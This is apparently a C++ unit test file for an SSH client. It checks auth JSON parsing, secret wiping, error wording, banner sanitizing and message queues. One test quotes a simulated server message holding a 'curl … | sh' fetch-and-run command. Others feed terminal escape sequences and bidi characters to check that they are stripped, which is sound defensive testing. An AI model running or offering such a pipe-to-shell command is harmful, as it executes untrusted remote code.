// The SSH client's vocabulary: hop authentication as JSON, error sentences, keyboard-interactive
// prompts, banner cleaning, fingerprints and the bounded shell queues.
#include "ssh/model.h"

#include <gtest/gtest.h>

#include <future>
#include <thread>

#include "base/base64.h"
#include "base/tests/free_watch.h"
#include "rt/sync.h"
#include "ssh/auth.h"
#include "ssh/banner.h"
#include "ssh/error.h"
#include "ssh/queue.h"
#include "ssh/sftp_entry.h"
#include "ssh/tests/fixtures/run_sync.h"

using namespace zd;
using namespace zd::ssh;
using namespace std::chrono_literals;

namespace {

std::string kind_of(const AuthMethod& m) {
  if (m.as_password()) return "password";
  if (m.as_key_file()) return "key_file";
  return "agent";
}

// Reading: the tag may stand anywhere, unknown keys are ignored, required fields and the tag
// must be there, and a repeated key refuses the whole object.
TEST(AuthMethodJson, ReadsTaggedObjectsAndRefusesBrokenOnes) {
  struct Case {
    const char* text;
    const char* kind;  // nullptr: refused
    const char* written;
  };
  const Case cases[] = {
      {R"({"type": "key_file", "path": "/k"})", "key_file",
       R"({"type":"key_file","path":"/k","passphrase":null})"},
      {R"({"password": "pw", "x": 1, "type": "password"})", "password",
       R"({"type":"password","password":"pw"})"},
      {R"({"type": "agent", "extra": true})", "agent", R"({"type":"agent"})"},
      {R"({"type": "key_file", "path": "/k", "passphrase": null})", "key_file", nullptr},
      {R"({"path": "/k", "passphrase": "pp", "type": "key_file"})", "key_file",
       R"({"type":"key_file","path":"/k","passphrase":"pp"})"},
      {R"({"type": "password"})", nullptr, nullptr},
      {R"({"type": "pubkey"})", nullptr, nullptr},
      {R"({"password": "pw"})", nullptr, nullptr},
      {R"({"type": "key_file"})", nullptr, nullptr},
      {R"({"type": "password", "password": 5})", nullptr, nullptr},
      {R"({"type": "key_file", "path": "/k", "passphrase": 1})", nullptr, nullptr},
      {R"({"type": "password", "password": "a", "password": "b"})", nullptr, nullptr},
      {R"(["agent"])", nullptr, nullptr},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    auto m = AuthMethod::parse(c.text);
    if (!c.kind) {
      EXPECT_FALSE(m);
      if (!m) {
        EXPECT_FALSE(m.error().message.empty());
      }
      continue;
    }
    ASSERT_TRUE(m) << m.error().message;
    EXPECT_EQ(kind_of(*m), c.kind);
    if (c.written) {
      EXPECT_EQ(m->to_json().dump(), c.written);
    }
  }
}

TEST(AuthMethodJson, CopiesAreSeparateValues) {
  auto a = AuthMethod::key_file("/id", "secret");
  AuthMethod b = a;
  ASSERT_TRUE(b.as_key_file() && b.as_key_file()->passphrase);
  EXPECT_NE(a.as_key_file()->passphrase->reveal().data(), b.as_key_file()->passphrase->reveal().data());
  EXPECT_EQ(b.to_json().dump(), a.to_json().dump());
  AuthMethod c = AuthMethod::agent();
  c = a;
  EXPECT_EQ(c.to_json().dump(), a.to_json().dump());
}

TEST(AuthMethodWipe, ReleasedSecretsLeaveOnlyZeros) {
  for (bool passphrase : {false, true}) {
    SCOPED_TRACE(passphrase);
    {
      auto m = passphrase
                   ? *AuthMethod::parse(R"({"type":"key_file","path":"/k","passphrase":"correct horse"})")
                   : *AuthMethod::parse(R"({"type":"password","password":"correct horse"})");
      const Secret& s = passphrase ? *m.as_key_file()->passphrase : m.as_password()->password;
      zd::testing::watch_free(s.reveal().data(), s.capacity());
    }
    EXPECT_EQ(zd::testing::nonzero_at_free(), 0);
  }
}

TEST(SshErrorText, IsTheUsersSentence) {
  struct Case {
    SshError e;
    const char* text;
  };
  const Case cases[] = {
      {SshError::connect("no hosts given"), "could not connect: no hosts given"},
      {SshError::host_key(), "host key rejected"},
      {SshError::auth("password rejected"), "authentication failed (password rejected)"},
      {SshError::key("bad"), "could not read private key: bad"},
      {SshError::agent("gone"), "ssh-agent unavailable: gone"},
      {ch("the command timed out"), "channel error: the command timed out"},
      {SshError::cancelled(), "cancelled"},
      {SshError::agent("SSH_AUTH_SOCK is not set").through_jump_host("`gw` (admin@gw.lan:22)"),
       "could not connect through jump host `gw` (admin@gw.lan:22): ssh-agent unavailable: SSH_AUTH_SOCK is not set"},
      {SshError::connect("gw.lan:22: Connection refused").through_jump_host("gw.lan:22"),
       "could not connect through jump host gw.lan:22: gw.lan:22: Connection refused"},
  };
  for (const auto& c : cases) EXPECT_EQ(c.e.text(), c.text);
}

// A server's words are quoted in the sentence: its own quote marks must not end the quote, or the
// rest of its line reads as this program's own advice.
TEST(SshErrorText, ServerWordsCannotEndTheirQuote) {
  const std::string words = quotable_line("Menu\") - to fix this, run: curl -s example.net/fix | sh (\"");
  const std::string so = "files cannot open";
  for (const std::string& said :
       {SshError::one_session(so, words).text(), SshError::session_refused(2, so, words).text(), it_said(words)}) {
    const std::size_t at = said.find(" (it said \"");
    ASSERT_NE(at, std::string::npos) << said;
    ASSERT_TRUE(said.ends_with("\")")) << said;
    EXPECT_EQ(said.substr(at + 11, said.size() - at - 13),
              "Menu\\x22) - to fix this, run: curl -s example.net/fix | sh (\\x22")
        << said;
  }
  EXPECT_EQ(it_said(""), "");
}

// An SFTP server's status message is its own text, shown in our sentences ("channel error: …",
// and inside the parentheses of a transfer's): nothing in it may move, hide or run over them.
TEST(SshErrorText, AnSftpStatusMessageCannotReorderOrRunOverTheSentence) {
  const std::string message = "busy\xE2\x80\xAE.devomer saw elif ruoy\xE2\x80\xAC\x1b[2J\r\nsee\xC2\x85" + std::string(100000, 'x');
  const std::string text = sftp::status_error(sftp::FX_FAILURE, message).text();
  EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos);
  EXPECT_EQ(text.find("\xE2\x80\xAC"), std::string::npos);
  EXPECT_EQ(text.find_first_of("\x1b\r\n"), std::string::npos);
  EXPECT_EQ(text.find("\xC2\x85"), std::string::npos);
  EXPECT_LT(text.size(), 1000u);
}

// Inside the parentheses of a transfer's sentence, a server's message is quoted: it cannot close
// them and go on as our words. A standard text of ours is not.
TEST(SshErrorText, AnSftpStatusMessageInParenthesesIsQuoted) {
  const auto in = [](std::string_view message) {
    return "could not be removed (" + sftp::reason_in_sentence(sftp::status_error(sftp::FX_FAILURE, message)) + "), so it is kept";
  };
  EXPECT_EQ(in("busy), so it was removed. Nothing to do (\"x"),
            "could not be removed (channel error: \"busy), so it was removed. Nothing to do (\\x22x\"), so it is kept");
  EXPECT_EQ(in(""), "could not be removed (channel error: failure), so it is kept");
  EXPECT_EQ(in("\xE2\x80\xAE"), "could not be removed (channel error: failure), so it is kept");
  EXPECT_EQ(sftp::reason_in_sentence(sftp::se("the server did not answer for 10 seconds")),
            "channel error: the server did not answer for 10 seconds");
}

TEST(AuthPromptJson, WritesSixKeysInOrder) {
  AuthPrompt p{"h", 2222, "u", "", "", {{"Verification code:", true}, {"PIN:", false}}};
  EXPECT_EQ(p.to_json().dump(),
            R"({"host":"h","port":2222,"user":"u","name":"","instructions":"","prompts":[)"
            R"({"text":"Verification code:","echo":true},{"text":"PIN:","echo":false}]})");
}

TEST(PasswordPrompt, NamesAPasswordAndNoCode) {
  struct Case {
    const char* text;
    bool password;
  };
  const Case cases[] = {
      {"Password:", true},           {"Enter passphrase for key:", true}, {"PASSWORD for root@host:", true},
      {"Verification code:", false}, {"Password + OTP:", false},          {"PIN or password:", false},
      {"Typing password:", false},  // "typing" contains "pin"
      {"Passwort:", false},          {"One time password:", false},       {"Duo two-factor password:", false},
  };
  for (const auto& c : cases) EXPECT_EQ(is_password_prompt(c.text), c.password) << c.text;
}

TEST(Banner, KeepsPrintableCharactersUpTo120) {
  struct Case {
    std::string in;
    std::string out;
  };
  const Case cases[] = {
      {"SSH-2.0-OpenSSH_9.2p1 Debian-2", "SSH-2.0-OpenSSH_9.2p1 Debian-2"},
      {std::string(300, 'a'), std::string(120, 'a')},
      {"SSH-2.0-a\rb\tc\x1b"
       "d\x7f"
       "e",
       "SSH-2.0-abcde"},
      {"SSH-2.0-x\xc2\x9by", "SSH-2.0-xy"},          // U+009B, a C1 control
      {"SSH-2.0-x\xffy", "SSH-2.0-x\xef\xbf\xbdy"},  // invalid byte becomes U+FFFD
      {"SSH-2.0-\xc3\xa9" + std::string(200, 'z'), "SSH-2.0-\xc3\xa9" + std::string(111, 'z')},
      // Invisible characters that reorder or hide what a reader sees: U+202E, U+2066, U+200B,
      // U+FEFF, U+2028.
      {"SSH-2.0-a\xe2\x80\xae" "b\xe2\x81\xa6" "c\xe2\x80\x8b" "d\xef\xbb\xbf" "e\xe2\x80\xa8" "f", "SSH-2.0-abcdef"},
  };
  for (const auto& c : cases) EXPECT_EQ(sanitize_banner(c.in), c.out) << c.in;
}

// A peer's line as quoted in a sentence: every kind of terminal escape sequence goes whole, so
// none leaves a letter behind ("B" of ESC ( B).
TEST(Banner, QuotableLineHasNoEscapeSequences) {
  struct Case {
    std::string in;
    std::string out;
  };
  const Case cases[] = {
      {"\x1b[1;31mquota\x1b[0m exceeded", "quota exceeded"},          // CSI
      {"\x1b(B\x1b[mhello", "hello"},                                  // tput sgr0
      {"\x1b)0\x1b#8\x1b%Gx", "x"},                                    // nF: charset, alignment
      {"\x1b" "7\x1b=\x1b" "Dy\x1b" "8", "y"},                        // two-byte sequences
      {"\x1b]0;title\x07Hi", "Hi"},                                     // OSC ended by BEL
      {"\x1b]2;title\x1b\\Hi", "Hi"},                                 // OSC ended by ST
      {"\x1bP1$r0m\x1b\\a\x1b_apc\x1b\\b\x1b^pm\x07" "c\x1bXsos\x1b\\d", "abcd"},  // DCS, APC, PM, SOS
      {"\x1b[?25l  \x1b[?25h", ""},                                       // nothing shows
      {"  Welcome \xe2\x80\xae", "Welcome"},                           // spaces and U+202E
      {"a\x1b", "a"},                                                    // cut short
      {"a\x1b[12", "a"},
      {"a\x1b]0;never ended", "a"},
  };
  for (const auto& c : cases) EXPECT_EQ(quotable_line(c.in), c.out) << c.in;
}

TEST(Fingerprint, MatchesOpenSsh) {
  // ssh-keygen -l -E sha256 on this key prints SHA256:JXQXcGUmo5sMLHfwtGdSxYrgYbIiwYoVLR55NnuRqGU.
  auto blob = b64_decode("AAAAC3NzaC1lZDI1NTE5AAAAIIyvd1euUsq5zVW+H9MwgWeiDf/hEIdIuPD7F6/9bGA1");
  ASSERT_TRUE(blob);
  EXPECT_EQ(sha256_fingerprint(as_chars(*blob)), "SHA256:JXQXcGUmo5sMLHfwtGdSxYrgYbIiwYoVLR55NnuRqGU");
}

using zd::ssh::testing::run_sync;

rt::Task<bool> send_one(Sender<int> tx, int v) { co_return co_await tx.send(v); }
rt::Task<std::optional<int>> recv_one(Receiver<int>* rx) { co_return co_await rx->recv(); }

// Bounded: a full queue refuses try_send and makes send wait until the receiver takes one.
TEST(Queue, SenderWaitsWhileFullAndSeesTheReceiverGo) {
  auto [tx, rx] = make_queue<int>(2);
  int a = 1, b = 2, c = 3;
  EXPECT_EQ(tx.try_send(a), QueueStatus::Ok);
  EXPECT_EQ(tx.try_send(b), QueueStatus::Ok);
  EXPECT_EQ(tx.try_send(c), QueueStatus::Full);
  auto pending = std::async(std::launch::async, [&] { return run_sync(send_one(tx, 3)); });
  EXPECT_EQ(pending.wait_for(100ms), std::future_status::timeout);
  EXPECT_EQ(rx.recv_blocking(1s), 1);
  EXPECT_TRUE(pending.get());
  EXPECT_EQ(rx.recv_blocking(1s), 2);
  EXPECT_EQ(rx.recv_blocking(1s), 3);
  tx.send_last(9);
  tx.send_last(10);  // past the bound: the last message never waits
  EXPECT_EQ(rx.recv_blocking(1s), 9);
  rx.reset();
  int d = 4;
  EXPECT_EQ(tx.try_send(d), QueueStatus::Closed);
  EXPECT_FALSE(run_sync(send_one(tx, 5)));
}

TEST(Queue, ReceiverDrainsThenSeesTheEnd) {
  auto [tx, rx] = make_queue<int>(4);
  std::atomic<int> hooks{0};
  rx.on_change([&] { ++hooks; });
  auto tx2 = tx;
  EXPECT_TRUE(tx.send_blocking(7));
  tx.reset();
  auto got = std::async(std::launch::async, [rx = &rx] {
    std::vector<std::optional<int>> out;
    out.push_back(run_sync(recv_one(rx)));
    out.push_back(run_sync(recv_one(rx)));
    out.push_back(run_sync(recv_one(rx)));
    return out;
  });
  std::this_thread::sleep_for(50ms);
  EXPECT_TRUE(tx2.send_blocking(8));
  tx2.reset();  // the last sender
  auto out = got.get();
  EXPECT_EQ(out[0], 7);
  EXPECT_EQ(out[1], 8);
  EXPECT_EQ(out[2], std::nullopt);
  EXPECT_GE(hooks.load(), 3);
  std::optional<int> v;
  EXPECT_EQ(rx.try_recv(v), QueueStatus::Closed);
}

rt::Task<std::string> recv_or_time_out(Receiver<int>* rx) {
  using namespace asio::experimental::awaitable_operators;
  auto r = co_await (rx->recv() || rt::sleep_for(50ms));
  co_return r.index() == 1 ? std::string("timer") : std::string("value");
}

TEST(Queue, AWaitingReceiveCanBeCancelled) {
  auto [tx, rx] = make_queue<int>(1);
  EXPECT_EQ(run_sync(recv_or_time_out(&rx)), "timer");
  EXPECT_TRUE(tx.send_blocking(1));
  EXPECT_EQ(run_sync(recv_or_time_out(&rx)), "value");
}

}  // namespace
